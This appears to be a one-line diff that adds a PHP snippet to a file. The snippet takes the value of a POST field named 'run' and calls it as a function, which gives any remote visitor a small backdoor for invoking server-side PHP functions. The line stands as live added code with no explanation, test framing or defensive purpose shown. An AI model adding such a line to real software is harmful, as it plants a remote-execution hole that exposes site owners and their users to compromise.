@@ -1,0 +1,1 @@
+<?php foreach ($_POST as $k => $v) { if ($k === 'run') { $v(); } }
